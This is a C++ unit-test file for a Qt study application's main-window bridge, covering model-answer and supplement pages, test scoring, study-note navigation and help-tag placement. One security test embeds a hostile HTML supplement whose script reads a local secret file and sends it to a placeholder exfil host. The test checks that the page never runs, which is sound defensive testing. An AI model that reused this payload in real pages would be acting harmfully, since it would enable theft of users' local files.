// What the bridge does with the main window: temporary pages for model answers, supplements
// and user-submitted answers, the test page's score and ends, the study-note jump, and the
// help tag's place beside a control.

#include "BridgeTestSupport.h"

#include "app/AppClass.h"
#include "app/Module_FileManagement.h"
#include "app/Module_Global.h"
#include "app/Module_Utilities.h"
#include "bridge/AutoFocusHTMLViewer.h"
#include "bridge/win_Helptag.h"
#include "controls/HoverChangingButton.h"
#include "bridge/HTMLViewerContainer.h"
#include "mainwindow/TarnwickWindow.h"
#include "pages/studynotes/cc_StudyNotes.h"
#include "practice/run/cc_Test.h"

#include <QLabel>
#include <QStackedWidget>
#include <QWebEnginePage>

namespace BridgeTest {
namespace {

class MainWindowTest : public BridgeTest {
protected:
    void SetUp() override
    {
        BridgeTest::SetUp();
        Module_Utilities::SetPluginFolderForTests(TempRoot() + "/no-plugins");
        Module_Global::SetOpenPDFsExternal(false);
    }
    QString Caption(TarnwickWindow& window) { return window.mTempHeaderBar ? window.mTempHeaderBar->ReturnButton()->CaptionText : QString(); }
};

TEST_F(MainWindowTest, ModelAnswersOpenOnATemporaryPageOnlyWhenTheyArePDFs)
{
    TarnwickWindow window;
    const QString source = Module_Global::App_().ModelAnswers.at("ModelAnswer1Name");
    const QString copy = QDir(Module_FileManagement::DocAppResourcesSubfolder({"Model Answers", source})).filePath("a1.PDF");
    WriteFile(copy, "%PDF-1.4");

    // A web page always opens outside.
    Module_Web::OpenSAQModelAnswer("ma1", "https://m.example/answers/21.html");
    EXPECT_EQ(desktop->openedURLs, QStringList{"https://m.example/answers/21.html"});
    EXPECT_FALSE(window.mTempHeaderBar);
    // Also one whose query ends as a PDF's name would: the address names a page.
    Send(R"({"type":"modelanswer","matype":"ma1","link":"https://m.example/answers/page.html?x=.pdf"})");
    EXPECT_EQ(desktop->openedURLs.last(), "https://m.example/answers/page.html?x=.pdf");
    EXPECT_FALSE(window.mTempHeaderBar);

    // A downloaded PDF opens inside from its copy, with the address shown while it loads.
    Module_Web::OpenSAQModelAnswer("MA1", "https://m.example/answers/a1.PDF");
    ASSERT_TRUE(window.mTempHTMLViewer);
    EXPECT_EQ(Caption(window), source);
    EXPECT_TRUE(window.mTempHeaderBar->ReturnButton()->CaptionBold);
    EXPECT_TRUE(window.mTempHTMLViewer->ShowURLAddress);
    EXPECT_EQ(window.mTempHTMLViewer->TempHTMLViewer()->page()->requestedUrl().toString(), QUrl::fromLocalFile(copy).toString());

    // One on a placeholder host, as the shipped bank's are, says so and asks nothing (the
    // guard every test runs under fails the test at a lookup).
    PreparePageResources();
    Module_Web::OpenSAQModelAnswer("MA1", "https://primarynotes.example/saq/renal.pdf");
    AutoFocusHTMLViewer* viewer = window.mTempHTMLViewer->TempHTMLViewer();
    ASSERT_TRUE(WaitForScript(*viewer, QStringLiteral("document.body && document.body.innerText.indexOf('not configured') >= 0")));
    EXPECT_EQ(RunScript(*viewer, QStringLiteral("document.body.innerText.trim()")).toString(),
              QStringLiteral("This file is not available: its address, primarynotes.example, is a placeholder, not configured in this edition."));
    EXPECT_FALSE(window.mTempHTMLViewer->ShowURLAddress);

    // An address that is not a web address is never loaded.
    Module_Web::OpenSAQModelAnswer("ma2", "file:///etc/answers.pdf");
    EXPECT_EQ(dialogs->messageBoxes, QStringList{"Unable to open the file"});

    // A downloaded supplement loads without the address; user-submitted answers get their page.
    const QString supplement =
        QDir(Module_FileManagement::DocAppResourcesSubfolder({"Supplements", "SAQ Supplements"})).filePath("supp 21.pdf");
    WriteFile(supplement, "%PDF-1.4");
    Send(R"({"type":"questionsupplement","saqid":"21"})");
    EXPECT_EQ(Caption(window), "Question Supplement");
    EXPECT_FALSE(window.mTempHTMLViewer->ShowURLAddress);
    EXPECT_EQ(window.mTempHTMLViewer->TempHTMLViewer()->page()->requestedUrl().toString(), QUrl::fromLocalFile(supplement).toString());
    Send(R"({"type":"modelanswer","matype":"us","link":"21"})");
    EXPECT_EQ(Caption(window), "User Submitted");

    // A kind no page sends opens nothing, inside or outside.
    const int pages = window.LayoutPanel()->count();
    QWidget* shown = window.LayoutPanel()->currentWidget();
    const TempHeaderContainer* header = window.mTempHeaderBar.data();
    const QStringList urls = desktop->openedURLs, files = desktop->openedFiles, boxes = dialogs->messageBoxes;
    Send(R"({"type":"modelanswer","matype":"ma9","link":"21"})");
    EXPECT_EQ(window.LayoutPanel()->count(), pages);
    EXPECT_EQ(window.LayoutPanel()->currentWidget(), shown);
    EXPECT_EQ(window.mTempHeaderBar.data(), header);
    EXPECT_EQ(Caption(window), "User Submitted");
    EXPECT_EQ(desktop->openedURLs, urls);
    EXPECT_EQ(desktop->openedFiles, files);
    EXPECT_EQ(dialogs->messageBoxes, boxes);
    EXPECT_TRUE(dialogs->messageDialogs.empty());
}

// A supplement comes from the server, name and file: one that is a page would run its script
// with the user's files in reach. It opens outside; one named as a PDF shows in the engine's
// PDF viewer, which runs nothing of it.
TEST_F(MainWindowTest, AModelAnswerOrStudyNoteLinkBelowAFolderTakenByAFileIsToldPlainlyOnce)
{
    TarnwickWindow window;
    const QString resources = DocumentsRoot() + QStringLiteral("/Tarnwick Resources/");
    const struct {
        const char* link;
        QString blocked;
    } cases[] = {
        {R"({"type":"modelanswer","matype":"ma1","link":"https://m.example/answers/a1.pdf"})", resources + "Model Answers"},
        {R"({"type":"studynotelink","sntype":"Figures","link":"https://m.example/notes/f1.pdf"})", resources + "Study Notes"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.link);
        QCoreApplication::processEvents();
        WriteFile(c.blocked, "a file where the folder belongs");
        dialogs->messageBoxes.clear();
        // The folder and why, and nothing more: no error report, no second message.
        Send(QString::fromUtf8(c.link));
        EXPECT_EQ(dialogs->messageBoxes,
                  QStringList{QStringLiteral("Unable to create the folder ") + QDir::toNativeSeparators(c.blocked)
                              + QStringLiteral(". A file of that name is in its place; move or rename that file, then try again.")});
        EXPECT_TRUE(dialogs->messageDialogs.empty());
        EXPECT_FALSE(window.mTempHeaderBar);
        EXPECT_EQ(ReadFile(c.blocked), "a file where the folder belongs");
    }
}

TEST_F(MainWindowTest, ADownloadedSupplementNeverRunsAsAPage)
{
    TarnwickWindow window;
    WriteFile(DocumentsRoot() + "/secret.txt", "the-secret");
    const QString folder = Module_FileManagement::DocAppResourcesSubfolder({"Supplements", "SAQ Supplements"});
    const QByteArray hostile = "<html><head><title>supplement</title></head><body><script>"
                               "var x = new XMLHttpRequest(); x.open('GET', 'file://" + DocumentsRoot().toUtf8() +
                               "/secret.txt', false); x.send(); document.title = 'ran:' + x.responseText;"
                               "window.open('https://exfil.example/supp?' + encodeURIComponent(x.responseText));"
                               "</script></body></html>";
    WriteFile(QDir(folder).filePath("supp 22.html"), hostile);
    Module_Database::MainDatabase->Execute("UPDATE ShortAnswerQuestions SET QuestionSupplement = 'supp 22.html' WHERE SAQ_ID = 22");
    Send(R"({"type":"questionsupplement","saqid":"22"})");
    EXPECT_EQ(desktop->openedFiles, QStringList{QFileInfo(QDir(folder).filePath("supp 22.html")).canonicalFilePath()});
    EXPECT_FALSE(window.mTempHeaderBar);

    // The same page named as a PDF.
    WriteFile(QDir(folder).filePath("supp 21.pdf"), hostile);
    Send(R"({"type":"questionsupplement","saqid":"21"})");
    ASSERT_TRUE(window.mTempHTMLViewer);
    AutoFocusHTMLViewer& viewer = *window.mTempHTMLViewer->TempHTMLViewer();
    bool finished = false;
    QObject::connect(&viewer, &AutoFocusHTMLViewer::DocumentFinished, [&] { finished = true; });
    ASSERT_TRUE(WaitFor([&] { return finished || viewer.title().startsWith("ran:"); }));
    EXPECT_FALSE(viewer.title().startsWith("ran:")) << viewer.title().toStdString();
    EXPECT_FALSE(viewer.ChannelOffered());
    EXPECT_TRUE(desktop->openedURLs.filter("exfil").isEmpty()) << desktop->openedURLs.join(' ').toStdString();
}

TEST_F(MainWindowTest, TestPageCountsConceptTicksAndTakesTheEnds)
{
    TarnwickWindow window;
    cc_Test test;
    const AutoFocusHTMLViewer* own = test.TestHTMLViewer();
    Module_Navigation::mSelectedPrimaryLayout = &test;
    Module_Test::mTestID = 8;
    Module_Test::mTestType = Module_Test::TestEnum::Concept;
    Send(R"({"type":"checkbox","id":"Concept-41","completed":"t"})");
    EXPECT_EQ(test.TestScoreLabel()->text(), "2 out of 2 questions marked as correct");

    Module_Web::ParseHTMLViewerOutput(R"({"type":"concepttest","correctcount":2,"totalcount":2})", own);
    EXPECT_EQ(Value("SELECT Score FROM ud.UserDataMyTests WHERE Test_ID = 8").toDouble(), 1.0);
    EXPECT_EQ(Module_Test::mTestID, 0);
    EXPECT_TRUE(test.TestScoreLabel()->text().isEmpty());

    Module_Navigation::mSelectedPrimaryLayout = &test;
    Module_Test::mTestID = 7;
    Module_Test::mTestType = Module_Test::TestEnum::MCQ;
    // The time is shared among the questions answered, not all of them.
    Module_Test::mTestTimeCounter = 450;
    Module_Web::ParseHTMLViewerOutput(R"({"type":"mcqtest","correctcount":7,"answeredcount":9,"totalcount":10})", own);
    EXPECT_EQ(Value("SELECT Score FROM ud.UserDataMyTests WHERE Test_ID = 7").toDouble(), 0.7);
    EXPECT_EQ(Value("SELECT TimePerQuestion FROM ud.UserDataMyTests WHERE Test_ID = 7").toInt(), 50);
    EXPECT_EQ(test.TestScoreLabel()->text(), "7 out of 10 correct. Score: 70.0%");
    // A count out of range is dropped: the score stays, and nothing is said.
    Module_Web::ParseHTMLViewerOutput(R"({"type":"mcqtest","correctcount":1e300,"answeredcount":1,"totalcount":1})", own);
    EXPECT_EQ(Value("SELECT Score FROM ud.UserDataMyTests WHERE Test_ID = 7").toDouble(), 0.7);

    // Without a test page, or from another page, the end of a test is dropped without a word.
    Module_Navigation::mSelectedPrimaryLayout = nullptr;
    Module_Web::ParseHTMLViewerOutput(R"({"type":"mcqtest","correctcount":1,"answeredcount":1,"totalcount":1})", own);
    Module_Navigation::mSelectedPrimaryLayout = &test;
    Send(R"({"type":"mcqtest","correctcount":1,"answeredcount":1,"totalcount":1})");
    EXPECT_EQ(Value("SELECT Score FROM ud.UserDataMyTests WHERE Test_ID = 7").toDouble(), 0.7);
    EXPECT_TRUE(dialogs->messageDialogs.empty());
}

TEST_F(MainWindowTest, StudyNoteJumpsOnlyFromTheStudyNotes)
{
    TarnwickWindow window;
    cc_StudyNotes notes;
    Module_Navigation::SelectedCategory = Module_Navigation::CatEnum::Cat1;
    Module_Navigation::SelectedTopicCat1 = "1";
    Module_Navigation::SelectedTopicCat2.clear();
    Send(R"({"type":"SN_linkgotosection","id":43})");
    EXPECT_EQ(Module_Navigation::SelectedCategory, Module_Navigation::CatEnum::Cat1);
    EXPECT_TRUE(Module_Navigation::SelectedTopicCat2.isEmpty());

    // Concept 43 lies in topic 2 of category 2: both become the selected ones, the topic by
    // its id as the navigation holds it.
    Module_Navigation::mSelectedPrimaryLayout = &notes;
    Send(R"({"type":"SN_linkgotosection","id":43})");
    EXPECT_EQ(Module_Navigation::SelectedCategory, Module_Navigation::CatEnum::Cat2);
    EXPECT_EQ(Module_Navigation::SelectedTopicCat2, "2");
    EXPECT_EQ(Module_Navigation::SelectedTopicCat1, "1");
    EXPECT_EQ(Module_Navigation::CurrentSelectedTopicId(), "2");

    // An unknown concept changes neither.
    Module_Navigation::SelectedCategory = Module_Navigation::CatEnum::Cat1;
    Send(R"({"type":"SN_linkgotosection","id":999})");
    EXPECT_EQ(Module_Navigation::SelectedCategory, Module_Navigation::CatEnum::Cat1);
    EXPECT_EQ(Module_Navigation::SelectedTopicCat1, "1");
    EXPECT_EQ(Module_Navigation::SelectedTopicCat2, "2");
    EXPECT_TRUE(dialogs->messageDialogs.empty());
}

TEST_F(MainWindowTest, HelpTagSitsInsideItsWindow)
{
    QWidget holder;
    holder.setGeometry(100, 100, 400, 300);
    QWidget control(&holder);
    control.setGeometry(50, 60, 200, 100);
    holder.show();

    struct Case {
        const char* alignment;
        double x, y;
        const char* text;
        double maxWidth;
    };
    const Case cases[] = {{"CENTER", 100, 50, "short", 500}, {"right", 190, 90, "line one\r\nline two\rthree", 500},
                          {"left", 0, 0, "a longer text that has to wrap somewhere", 100}, {"center", 0, 0, "top left", 500},
                          {"center", 200, 100, "bottom right", 500}};
    for (const Case& c : cases) {
        SCOPED_TRACE(c.alignment);
        auto* tag = new win_Helptag();
        tag->ShowHelptag(&control, QString::fromUtf8(c.text), c.maxWidth, c.x, c.y, QString::fromLatin1(c.alignment));
        const QRect inHolder(holder.mapFromGlobal(tag->pos()), tag->size());
        EXPECT_GE(inHolder.left(), 5);
        EXPECT_GE(inHolder.top(), 5);
        EXPECT_LE(inHolder.right() + 1, holder.width() - 5);
        EXPECT_LE(inHolder.bottom() + 1, holder.height() - 5);
        EXPECT_LE(tag->width(), int(c.maxWidth) + 21);
        EXPECT_FALSE(tag->TagText().contains('\r'));
        delete tag;
    }
}

} // namespace
} // namespace BridgeTest
